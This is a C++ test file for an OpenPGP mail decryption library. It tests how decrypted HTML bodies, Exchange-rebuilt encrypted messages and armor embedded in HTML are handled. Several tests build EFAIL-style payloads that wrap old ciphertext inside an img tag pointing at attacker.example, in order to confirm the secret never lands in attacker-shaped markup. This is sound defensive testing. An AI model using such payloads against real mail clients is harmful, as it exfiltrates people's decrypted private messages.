// HTML on the receiving side: the special attachment that carries a
// partitioned message's HTML body goes back into the body's alternative
// and comes back inline, a multipart/encrypted that Exchange rebuilt is
// repaired, and armor inside an HTML body decrypts to RTF, HTML or plain
// text, never into markup someone else shaped.
#include "mail/decrypt/decrypt_fixture.h"

#include "harness/gpg_keyring.h"

#include "mail/annotate/part_annotation.h"
#include "mail/encrypt/partitioned_shapes.h"
#include "mail/naive_reader_oracle.h"
#include "mail/tree/mail_headers.h"
#include "mail/walk/part_lookup.h"
#include "mail/walk/part_predicates.h"
#include "support/external_tool.h"

namespace qeltest {
namespace {

constexpr char kSecret[] = "Quetzalcoatl sends regards.";
constexpr char kPage[] = "<html><body><p>Caf&eacute; at <b>noon</b>.</p></body></html>";
constexpr char kOpen[] = "<img src='http://attacker.example/?";
constexpr char kClose[] = "'>";

std::string Entity(const std::string& headers, const std::string& body)
{
    return headers + "\r\n" + body;
}

std::string Multipart(const char* subtype, const std::vector<std::string>& entities, const std::string& boundary)
{
    std::string text = std::string("Content-Type: multipart/") + subtype + "; boundary=\"" + boundary + "\"\r\n\r\n";
    for (const std::string& entity : entities)
        text += "--" + boundary + "\r\n" + entity + "\r\n";
    return text + "--" + boundary + "--\r\n";
}

std::string Message(const std::string& topEntity)
{
    return "From: alice@example.com\r\nSubject: html\r\nMIME-Version: 1.0\r\n" + topEntity;
}

std::string TypeOf(QELMailPart* part)
{
    return std::string(QELMailPeekPartType(part)) + "/" + QELMailPeekPartSubtype(part);
}

std::string Body(QELMailPart* part)
{
    const u8* data = nullptr;
    u32 length = 0;
    EXPECT_EQ(QELMailPeekPartData(part, 1, &data, &length), 0);
    return std::string(reinterpret_cast<const char*>(data), length);
}

// The part's shape: "type" for a leaf, "type(child,child)" for a multipart.
std::string Shape(QELMailPart* part)
{
    std::string shape = TypeOf(part);
    if (!QELMailIsPartMultipart(part))
        return shape;
    shape += "(";
    for (u32 i = 0; i < QELMailGetPartMultipartCount(part); ++i)
        shape += (i ? "," : "") + Shape(QELMailPeekPartMultipartSubPart(part, i));
    return shape + ")";
}

// The content types of the leaves Python's email package reads, one a line.
std::string PythonLeaves(const std::string& message)
{
    std::string output;
    const int status = qeltest::RunPython(
        "import email, email.policy, sys\n"
        "m = email.message_from_bytes(sys.stdin.buffer.read(), policy=email.policy.compat32)\n"
        "for p in m.walk():\n"
        "    if not p.is_multipart(): print(p.get_content_type())\n",
        message, output);
    return status == 0 ? output : "python3 failed: " + output;
}

const std::string kPlain = "Content-Type: text/plain; charset=us-ascii\r\n";
const std::string kHtml = "Content-Type: text/html; charset=us-ascii\r\n";

class HTMLDecrypt : public DecryptTest {
protected:
    // `text` encrypted to alice, binary, as the partitioned format's
    // attachment carries it.
    std::string SpecialAttachment(const std::string& text, const char* name = "QELexch.htm.qel")
    {
        QELKeySet* set = nullptr;
        EXPECT_EQ(QELNewOneKeySet(FirstKeyOf(alice_), &set), 0);
        const std::string binary = EncodeWith(context_, text, QELOEncryptToKeySet(set));
        QELFreeKeySet(set);
        return Entity(std::string("Content-Type: application/octet-stream; name=\"") + name +
                          "\"\r\nContent-Disposition: attachment; filename=\"" + name +
                          "\"\r\nContent-Transfer-Encoding: base64\r\n",
                      Base64Body(binary));
    }

    static QELMailPart* Top(const DecryptOutcome& outcome) { return QELMailPeekMessageTopPart(outcome.message.get()); }

    // The shape encrypted to alice and signed by her in the partitioned
    // format, then decrypted, both through the pipeline.
    PipelineOutcome PartitionedRoundTrip(partitionedshapes::ShapeKind kind, std::string* secured = nullptr)
    {
        QELKeySet* set = nullptr;
        EXPECT_EQ(QELNewOneKeySet(FirstKeyOf(alice_), &set), 0);
        const PipelineOutcome sent = partitionedshapes::SecureShape(context_, kind, set, FirstKeyOf(alice_), true, true);
        QELFreeKeySet(set);
        EXPECT_EQ(sent.error, 0);
        if (secured != nullptr)
            *secured = sent.output;
        PipelineInput input;
        input.message = sent.output;
        input.decryptKeyDB = alice_;
        input.skipSpoofDetection = true;
        return RunPipeline(input);
    }
};

// The special attachment takes the HTML member's place in the body's
// alternative, made when the body was a lone text part, and comes back
// inline without a name.
TEST_F(HTMLDecrypt, SpecialAttachmentJoinsTheBodysAlternative)
{
    const std::string kInvitation = "BEGIN:VCALENDAR\r\nMETHOD:REQUEST\r\nEND:VCALENDAR\r\n";
    const std::string special = SpecialAttachment(kPage);
    const std::string text = Entity(kPlain, EncryptTo("Cafe at noon.", {alice_}));
    // Every text part encrypted, as the partitioned format sends them (an
    // unchanged member would be dropped beside the decrypted ones).
    const std::string alternative = Multipart("alternative", {text, Entity(kHtml, "<p>old</p>")}, "alt");
    const std::string calendar = Entity("Content-Type: text/calendar; method=REQUEST\r\nContent-Disposition: inline\r\n",
                                        EncryptTo("BEGIN:VCALENDAR", {alice_}));
    const std::string plainCalendar =
        Entity("Content-Type: text/calendar; method=REQUEST\r\nContent-Disposition: inline\r\n", kInvitation);
    const std::string related = Multipart("related", {alternative, Entity("Content-Type: image/png\r\n", "PNG")}, "rel");
    struct Case {
        const char* name;
        std::string message;
        std::string shape;
        std::vector<u32> htmlPath;  // where the decrypted HTML lands
    } cases[] = {
        {"text and special", Message(Multipart("mixed", {text, special}, "mx")),
         "multipart/alternative(text/plain,text/html)", {1}},
        {"alternative, special, inline calendar", Message(Multipart("mixed", {alternative, special, calendar}, "mx")),
         "multipart/alternative(text/plain,text/html,text/calendar)", {1}},
        // An invitation sent in the clear stays, after the alternative.
        {"alternative, special, plain inline calendar",
         Message(Multipart("mixed", {alternative, special, plainCalendar}, "mx")),
         "multipart/mixed(multipart/alternative(text/plain,text/html),text/calendar)", {0, 1}},
        {"related holding the alternative", Message(Multipart("mixed", {related, special}, "mx")),
         "multipart/related(multipart/alternative(text/plain,text/html),image/png)", {0, 1}},
        // The related part holds no body to join: the lone body is taken
        // (its unencrypted HTML is read as text beside the decrypted one).
        {"related without a body member",
         Message(Multipart("mixed", {Multipart("related", {Entity(kHtml, "<p>r</p>"), Entity("Content-Type: image/png\r\n", "PNG")}, "rel"), text, special}, "mx")),
         "multipart/mixed(multipart/related(text/plain,image/png),multipart/alternative(text/plain,text/html))", {1, 1}},
        {"upper-case name", Message(Multipart("mixed", {text, SpecialAttachment(kPage, "QELEXCH.HTM.ASC")}, "mx")),
         "multipart/alternative(text/plain,text/html)", {1}},
    };
    for (const Case& c : cases) {
        const DecryptOutcome outcome = Decrypt(c.message);
        ASSERT_EQ(outcome.error, 0) << c.name;
        EXPECT_TRUE(outcome.result.changed && outcome.result.encrypted) << c.name;
        ASSERT_EQ(Shape(Top(outcome)), c.shape) << c.name << "\n" << outcome.written;
        QELMailPart* html = Top(outcome);
        for (u32 index : c.htmlPath)
            html = QELMailPeekPartMultipartSubPart(html, index);
        EXPECT_EQ(Body(html), kPage) << c.name;
        EXPECT_FALSE(QELMailGetPartIsAttachmentFlag(html)) << c.name;
        EXPECT_EQ(QELMailPeekPartFilenameUTF8(html), nullptr) << c.name;
        EXPECT_EQ(QELMailPeekHeader(QELMailPeekPartHeaders(html), "Content-Disposition", 0, nullptr), nullptr);
        EXPECT_EQ(outcome.written.find("<p>old</p>"), std::string::npos) << c.name;
        // What a reader gets parses to the same shape.
        EXPECT_EQ(Shape(QELMailPeekMessageTopPart(Build(outcome.written).get())), c.shape) << c.name;
        if (c.shape.find("text/calendar") != std::string::npos) {
            EXPECT_NE(PythonLeaves(outcome.written).find("text/calendar"), std::string::npos) << c.name;
        }
    }
}

// A signed-only message carries its HTML body as "QELexch.htm" itself:
// once the run changed the message, it is the alternative's inline HTML.
TEST_F(HTMLDecrypt, DecodedSpecialAttachmentBecomesInline)
{
    const std::string html = Entity("Content-Type: text/html; charset=us-ascii; name=\"QELexch.htm\"\r\n"
                                    "Content-Disposition: attachment; filename=\"QELexch.htm\"\r\n",
                                    kPage);
    const DecryptOutcome outcome =
        Decrypt(Message(Multipart("mixed", {Entity(kPlain, ClearSigned("Signed words.\r\n")), html}, "mx")));
    ASSERT_EQ(outcome.error, 0);
    EXPECT_TRUE(outcome.result.changed && outcome.result.isSigned);
    ASSERT_EQ(Shape(Top(outcome)), "multipart/alternative(text/plain,text/html)") << outcome.written;
    QELMailPart* member = QELMailPeekPartMultipartSubPart(Top(outcome), 1);
    EXPECT_EQ(Body(member), kPage);
    EXPECT_FALSE(QELMailGetPartIsAttachmentFlag(member));
    EXPECT_EQ(QELMailPeekPartFilenameUTF8(member), nullptr);
    EXPECT_EQ(outcome.written.find("QELexch"), std::string::npos) << outcome.written;
}

// Shapes whose body cannot be told apart stay as they are; the special
// attachments are still decrypted in their place.
TEST_F(HTMLDecrypt, AmbiguousShapesAreNotNormalised)
{
    const std::string text = Entity(kPlain, "plain words");
    const std::string special = SpecialAttachment(kPage);
    const std::string alternative = Multipart("alternative", {Entity(kPlain, "a"), Entity(kHtml, "<p>a</p>")}, "alt");
    struct Case {
        const char* name;
        std::string message;
        std::string shape;
    } cases[] = {
        {"two special attachments", Message(Multipart("mixed", {text, special, special}, "mx")),
         "multipart/mixed(text/plain,text/html,text/html)"},
        {"two bodies", Message(Multipart("mixed", {text, text, special}, "mx")),
         "multipart/mixed(text/plain,text/plain,text/html)"},
        {"body and alternative", Message(Multipart("mixed", {text, alternative, special}, "mx")),
         // The sender's unencrypted HTML beside decrypted HTML is read as text.
         "multipart/mixed(text/plain,multipart/alternative(text/plain,text/plain),text/html)"},
    };
    for (const Case& c : cases) {
        const DecryptOutcome outcome = Decrypt(c.message);
        ASSERT_EQ(outcome.error, 0) << c.name;
        EXPECT_EQ(Shape(Top(outcome)), c.shape) << c.name << "\n" << outcome.written;
        EXPECT_NE(outcome.written.find(kPage), std::string::npos) << c.name;
    }
}

// A multipart/encrypted that Exchange turned into multipart/mixed, the
// version part, the data part and a footer: repaired and decrypted. Other
// versions and other shapes stay as received.
TEST_F(HTMLDecrypt, ExchangeRebuiltMultipartEncrypted)
{
    const std::string version = Entity("Content-Type: application/pgp-encrypted\r\n", " \r\n Version: 1 \r\n\t\r\n");
    const std::string data = Entity("Content-Type: application/octet-stream\r\n",
                                    EncryptTo("Content-Type: text/plain\r\n\r\n" + std::string(kSecret), {alice_}));
    const std::string footer = Entity(kPlain, "Sent through the gateway.");

    const DecryptOutcome repaired = Decrypt(Message(Multipart("mixed", {version, data, footer}, "ex")));
    ASSERT_EQ(repaired.error, 0);
    EXPECT_TRUE(repaired.result.changed && repaired.result.encrypted);
    EXPECT_EQ(Shape(Top(repaired)), "text/plain");
    EXPECT_EQ(Body(Top(repaired)), kSecret);
    EXPECT_EQ(repaired.written.find("gateway"), std::string::npos);

    const std::string version2 = Entity("Content-Type: application/pgp-encrypted\r\n", "Version: 2");
    const std::string twoData = Message(Multipart("mixed", {version, data, data}, "ex"));
    for (const std::string& message : {Message(Multipart("mixed", {version2, data, footer}, "ex")), twoData}) {
        const DecryptOutcome kept = Decrypt(message);
        ASSERT_EQ(kept.error, 0);
        EXPECT_EQ(kept.result.changed, 0);
        EXPECT_EQ(Shape(Top(kept)), "multipart/mixed(application/pgp-encrypted,application/octet-stream," +
                                        std::string(message == twoData ? "application/octet-stream" : "text/plain") + ")");
    }
}

// Armor inside an HTML body: one block that was an RTF document becomes
// Message.rtf, one block of HTML keeps the type, and a block among the
// sender's text becomes plain text with the blank runs cut.
TEST_F(HTMLDecrypt, HTMLBodyKinds)
{
    const std::string rtf = "{\\rtf1\\ansi Hello}";
    const DecryptOutcome asRTF = Decrypt(Message(Entity(kHtml, EncryptTo(rtf, {alice_}))));
    ASSERT_EQ(asRTF.error, 0);
    EXPECT_EQ(TypeOf(Top(asRTF)), "text/rtf");
    EXPECT_STREQ(QELMailPeekPartFilenameUTF8(Top(asRTF)), "Message.rtf");
    EXPECT_TRUE(QELMailGetPartIsAttachmentFlag(Top(asRTF)));
    EXPECT_EQ(Body(Top(asRTF)), rtf);

    const DecryptOutcome asHTML = Decrypt(Message(Entity(kHtml, EncryptTo(kPage, {alice_}))));
    ASSERT_EQ(asHTML.error, 0);
    EXPECT_EQ(TypeOf(Top(asHTML)), "text/html");
    EXPECT_EQ(Body(Top(asHTML)), kPage);

    const std::string body = "<html><body><p>Before</p>\r\n<pre>" + EncryptTo(kSecret, {alice_}) +
                             "</pre>\r\n\r\n\r\n\r\n<pre>" + EncryptTo("Second block.", {alice_}) +
                             "</pre><p>After &amp; done</p></body></html>";
    const DecryptOutcome mixed = Decrypt(Message(Entity(kHtml, body)));
    ASSERT_EQ(mixed.error, 0);
    EXPECT_EQ(TypeOf(Top(mixed)), "text/plain");
    const std::string text = Body(Top(mixed));
    EXPECT_NE(text.find(kSecret), std::string::npos) << text;
    EXPECT_NE(text.find("After & done"), std::string::npos) << text;
    EXPECT_NE(text.find("Second block."), std::string::npos) << text;
    EXPECT_EQ(text.find("<p>"), std::string::npos) << text;
    EXPECT_EQ(text.find("\r\n\r\n\r\n"), std::string::npos) << text;
}

// Once the HTML member of an alternative decrypted, its plain twin is
// dropped; an HTML body without armor is left as it came.
TEST_F(HTMLDecrypt, AlternativeKeepsTheDecryptedMember)
{
    const std::string message = Message(Multipart(
        "alternative", {Entity(kPlain, "plain twin"), Entity(kHtml, EncryptTo(kPage, {alice_}))}, "alt"));
    const DecryptOutcome outcome = Decrypt(message);
    ASSERT_EQ(outcome.error, 0);
    EXPECT_EQ(Shape(Top(outcome)), "multipart/alternative(text/html)");
    EXPECT_EQ(Body(QELMailPeekPartMultipartSubPart(Top(outcome), 0)), kPage);

    const std::string plainHTML = Message(Entity(kHtml, kPage));
    const DecryptOutcome untouched = Decrypt(plainHTML);
    ASSERT_EQ(untouched.error, 0);
    EXPECT_EQ(untouched.result.changed, 0);
    EXPECT_EQ(untouched.written, plainHTML);
}

// An unprotected binary attachment is listed as received unprotected: an
// empty result, no change.
TEST_F(HTMLDecrypt, PlainBinaryAttachmentGetsAnEmptyResult)
{
    const std::string pdf = Entity("Content-Type: application/pdf; name=\"report.pdf\"\r\n"
                                   "Content-Disposition: attachment; filename=\"report.pdf\"\r\n",
                                   "%PDF-1.4");
    const DecryptOutcome outcome = Decrypt(Message(Multipart("mixed", {Entity(kPlain, "hi"), pdf}, "mx")));
    ASSERT_EQ(outcome.error, 0);
    EXPECT_EQ(outcome.result.changed, 0);
    QELMailPart* attachment = QELMailPeekPartMultipartSubPart(Top(outcome), 1);
    const QELMailAnnotation* result = QELMailPeekPartAnnotation(attachment, 1);
    ASSERT_NE(result, nullptr);
    EXPECT_FALSE(QELMailIsAnnotationEncrypted(result) || QELMailIsAnnotationSigned(result));
    EXPECT_EQ(QELMailPeekPartAnnotation(QELMailPeekPartMultipartSubPart(Top(outcome), 0), 1), nullptr);
}

// Damaged input keeps its parts; the code is the run's when nothing else
// was protected.
TEST_F(HTMLDecrypt, BadInputKeepsItsParts)
{
    const std::string damaged =
        Entity("Content-Type: application/octet-stream; name=\"QELexch.htm.qel\"\r\n"
               "Content-Disposition: attachment; filename=\"QELexch.htm.qel\"\r\nContent-Transfer-Encoding: base64\r\n",
               Base64Body(std::string("\x85\x01\x0c\x03garbage", 12)));
    const DecryptOutcome special = Decrypt(Message(Multipart("mixed", {Entity(kPlain, "text"), damaged}, "mx")));
    EXPECT_NE(special.error, 0);
    EXPECT_EQ(special.result.changed, 0);
    QELMailPart* attachment = QELMailFindPartByFileName(Top(special), "QELexch.htm.qel");
    ASSERT_NE(attachment, nullptr) << special.written;
    EXPECT_TRUE(QELMailGetPartIsAttachmentFlag(attachment));
    EXPECT_EQ(TypeOf(attachment), "application/octet-stream");

    // The repair stands; the garbage is left for whoever reads it.
    const std::string version = Entity("Content-Type: application/pgp-encrypted\r\n", "Version: 1");
    const std::string armor = EncryptTo(kSecret, {alice_});
    const std::string garbage = Entity("Content-Type: application/octet-stream\r\n",
                                       armor.substr(0, armor.size() / 2) + "\r\n-----END PGP MESSAGE-----\r\n");
    const DecryptOutcome exchange =
        Decrypt(Message(Multipart("mixed", {version, garbage, Entity(kPlain, "footer")}, "ex-1")));
    EXPECT_NE(exchange.error, 0);
    EXPECT_EQ(exchange.result.changed, 0);
    EXPECT_NE(exchange.written.find("protocol=\"application/pgp-encrypted\""), std::string::npos) << exchange.written;
    const MailMessagePtr reread = Build(exchange.written);
    QELMailPart* top = QELMailPeekMessageTopPart(reread.get());
    EXPECT_EQ(Shape(top), "multipart/encrypted(application/pgp-encrypted,application/octet-stream)");
    EXPECT_EQ(top->multipart.boundary, "ex-1");
    EXPECT_EQ(QELMailPeekPartHeaderParameterValue(QELMailPeekPartHeaderParameter(top, "Content-Type", "protocol")),
              std::string("application/pgp-encrypted"));
}

// The old ciphertext an attacker wraps in markup comes back as plain text;
// the sender's own HTML stays HTML.
TEST_F(HTMLDecrypt, DecryptedTextNeverLandsInForeignMarkup)
{
    const std::string secret = EncryptTo(kSecret, {alice_});
    const std::string inText = "<html><body>&lt;img src='http://attacker.example/?\r\n" + secret + "\r\n'&gt;</body></html>";
    const std::string inAttribute = std::string(kOpen) + "\r\n" + secret + "\r\n" + kClose;
    struct Case {
        const char* name;
        std::string message;
        std::string type;
    } cases[] = {
        {"entities around the block", Message(Entity(kHtml, inText)), "text/plain"},
        {"block inside an attribute", Message(Entity(kHtml, inAttribute)), "text/plain"},
        {"special attachment with markup around the armor",
         Message(Multipart("mixed", {Entity(kPlain, "hi"), Entity("Content-Type: text/plain; name=\"QELexch.htm.asc\"\r\n"
                                                                  "Content-Disposition: attachment; filename=\"QELexch.htm.asc\"\r\n",
                                                                  inAttribute)},
                           "mx")),
         "text/plain"},
        {"special attachment of armor only", Message(Multipart("mixed", {Entity(kPlain, "hi"), SpecialAttachment(kPage)}, "mx")),
         "text/html"},
    };
    for (const Case& c : cases) {
        const DecryptOutcome outcome = Decrypt(c.message);
        ASSERT_EQ(outcome.error, 0) << c.name;
        ASSERT_TRUE(outcome.result.encrypted) << c.name;
        QELMailPart* leaf = Top(outcome);
        while (QELMailIsPartMultipart(leaf))
            leaf = QELMailPeekPartMultipartSubPart(leaf, QELMailGetPartMultipartCount(leaf) - 1);
        EXPECT_EQ(TypeOf(leaf), c.type) << c.name << "\n" << outcome.written;
        EXPECT_NE(Body(leaf).find(c.type == "text/html" ? kPage : kSecret), std::string::npos) << c.name;
    }
}

// What the partitioned format makes of an alternative comes back as the
// alternative that went in.
TEST_F(HTMLDecrypt, PartitionedAlternativeRoundTrip)
{
    using partitionedshapes::ShapeKind;
    std::string secured;
    const PipelineOutcome back = PartitionedRoundTrip(ShapeKind::Alternative, &secured);
    ASSERT_NE(secured.find("QELexch.htm.qel"), std::string::npos);
    ASSERT_EQ(back.error, 0);
    EXPECT_TRUE(back.decryptChanged);
    const MailMessagePtr message = Build(back.output);
    QELMailPart* top = QELMailPeekMessageTopPart(message.get());
    ASSERT_EQ(Shape(top), "multipart/alternative(text/plain,text/html)") << back.output;
    EXPECT_EQ(Body(QELMailPeekPartMultipartSubPart(top, 0)), partitionedshapes::kUTF8Text);
    QELMailPart* html = QELMailPeekPartMultipartSubPart(top, 1);
    EXPECT_EQ(Body(html), partitionedshapes::kHTMLText);
    EXPECT_EQ(QELMailPeekPartFilenameUTF8(html), nullptr);
    EXPECT_EQ(back.output.find("QELexch"), std::string::npos);
    EXPECT_EQ(back.output.find("X-Content-QEL-Tesserand-Saved"), std::string::npos);
    EXPECT_EQ(back.output.find("X-QEL-MIME-Structure"), std::string::npos);
}


// The body's alternative comes back first in the mixed it was moved
// into, beside the attachments that went with it.
TEST_F(HTMLDecrypt, PartitionedAlternativeBesideAttachmentsRoundTrip)
{
    const PipelineOutcome back = PartitionedRoundTrip(partitionedshapes::ShapeKind::AlternativeAndAttachments);
    ASSERT_EQ(back.error, 0);
    const MailMessagePtr message = Build(back.output);
    QELMailPart* top = QELMailPeekMessageTopPart(message.get());
    ASSERT_TRUE(QELMailIsPartMultipartMixed(top));
    QELMailPart* alternative = QELMailPeekPartMultipartSubPart(top, 0);
    ASSERT_EQ(Shape(alternative), "multipart/alternative(text/plain,text/html)") << back.output;
    EXPECT_EQ(Body(QELMailPeekPartMultipartSubPart(alternative, 0)), partitionedshapes::kUTF8Text);
    QELMailPart* html = QELMailPeekPartMultipartSubPart(alternative, 1);
    EXPECT_EQ(Body(html), partitionedshapes::kHTMLText);
    EXPECT_EQ(QELMailPeekPartFilenameUTF8(html), nullptr);
    EXPECT_EQ(QELMailGetPartMultipartCount(top), 5u) << back.output;
}

// HTML mail whose armor GnuPG made, and the partitioned round trip read by
// Python's email package.
class HTMLDecryptInterop : public HTMLDecrypt {
protected:
    void SetUp() override
    {
        HTMLDecrypt::SetUp();
        QEL_REQUIRE_PROGRAMS("gpg", "gpgconf", kPython);
        ASSERT_TRUE(gpg_.Usable());
        std::string output;
        ASSERT_EQ(gpg_.Run("--import", ReadOpenPGPFixture("alice.sec.asc"), output), 0);
    }

    static std::string CRLF(const std::string& text)
    {
        std::string out;
        for (const char c : text) {
            if (c == '\n' && (out.empty() || out.back() != '\r'))
                out += '\r';
            out += c;
        }
        return out;
    }

    std::string Gpg(const std::string& arguments, const std::string& input)
    {
        std::string output;
        EXPECT_EQ(gpg_.Run("--trust-model always " + arguments, input, output), 0) << arguments;
        return CRLF(output);
    }

    GpgKeyring gpg_;
};

constexpr char kAliceFingerprint[] = "9115AC285D1F986FBC38968D5BCE315010F646BA";

TEST_F(HTMLDecryptInterop, GpgBlocksInsideHTMLBodies)
{
    const std::string encrypted = Gpg(std::string("--armor --encrypt -r ") + kAliceFingerprint, kSecret);
    const std::string page = "<html><body><p>Hi &lt;Bob&gt; &amp; co,</p>\r\n<pre>" + encrypted +
                             "</pre>\r\n<p>Bye</p></body></html>";
    const DecryptOutcome outcome = Decrypt(Message(Entity(kHtml, page)));
    ASSERT_EQ(outcome.error, 0);
    EXPECT_TRUE(outcome.result.encrypted);
    EXPECT_EQ(TypeOf(Top(outcome)), "text/plain");
    const std::string text = Body(Top(outcome));
    EXPECT_NE(text.find(kSecret), std::string::npos) << text;
    EXPECT_NE(text.find("Hi <Bob> & co,"), std::string::npos) << text;
    EXPECT_NE(text.find("Bye"), std::string::npos) << text;

    const std::string signedText = Gpg(std::string("--clearsign -u ") + kAliceFingerprint, "Signed words.\n");
    const DecryptOutcome clear =
        Decrypt(Message(Entity(kHtml, "<html><body><pre>\r\n" + signedText + "</pre></body></html>")));
    ASSERT_EQ(clear.error, 0);
    EXPECT_TRUE(clear.result.isSigned);
    QELMailPart* leaf = Top(clear);
    bool verified = false;
    for (const auto& section : leaf->leaf.sections)
        verified = verified || (section->annotation && QELMailIsAnnotationVerified(section->annotation.get()));
    EXPECT_TRUE(verified) << clear.written;
    EXPECT_NE(Body(leaf).find("Signed words."), std::string::npos);
    EXPECT_EQ(clear.written.find("BEGIN PGP"), std::string::npos);
}

// The attacks on old ciphertext through HTML, read by a naive reader: the
// secret never lands inside a tag.
TEST_F(HTMLDecryptInterop, NaiveReaderNeverSeesTheSecretInATag)
{
    const std::string secret = Gpg(std::string("--armor --encrypt -r ") + kAliceFingerprint, kSecret);
    const std::string inAttribute = std::string(kOpen) + "\r\n" + secret + "\r\n" + kClose;
    const std::pair<const char*, std::string> cases[] = {
        {"entities around the block",
         Message(Entity(kHtml, "<html><body>&lt;img src='http://attacker.example/?\r\n" + secret +
                                   "\r\n'&gt;</body></html>"))},
        {"block inside an attribute", Message(Entity(kHtml, inAttribute))},
        {"special attachment",
         Message(Multipart("mixed", {Entity(kPlain, "hi"), Entity("Content-Type: text/plain; name=\"QELexch.htm.asc\"\r\n"
                                                                  "Content-Disposition: attachment; filename=\"QELexch.htm.asc\"\r\n",
                                                                  inAttribute)},
                           "mx"))},
    };
    for (const auto& [name, text] : cases) {
        const DecryptOutcome outcome = Decrypt(text);
        ASSERT_EQ(outcome.error, 0) << name;
        ASSERT_NE(outcome.written.find(kSecret), std::string::npos) << name;
        std::string report;
        EXPECT_EQ(RunNaiveReaderOracle(outcome.written, "Quetzalcoatl", report), 0) << name << ": " << report;
    }
}

TEST_F(HTMLDecryptInterop, PartitionedAlternativeComesBackReadable)
{
    const PipelineOutcome back = PartitionedRoundTrip(partitionedshapes::ShapeKind::Alternative);
    ASSERT_EQ(back.error, 0);
    std::string report;
    ASSERT_EQ(RunPython("import email, sys\n"
                        "m = email.message_from_bytes(sys.stdin.buffer.read())\n"
                        "print(' '.join(p.get_content_type() for p in m.walk()))\n"
                        "print(m.get_payload()[1].get_payload(decode=True).decode())\n",
                        back.output, report),
              0)
        << report;
    EXPECT_EQ(report.substr(0, report.find('\n')), "multipart/alternative text/plain text/html") << report;
    EXPECT_NE(report.find(partitionedshapes::kHTMLText), std::string::npos) << report;
}

} // namespace
} // namespace qeltest
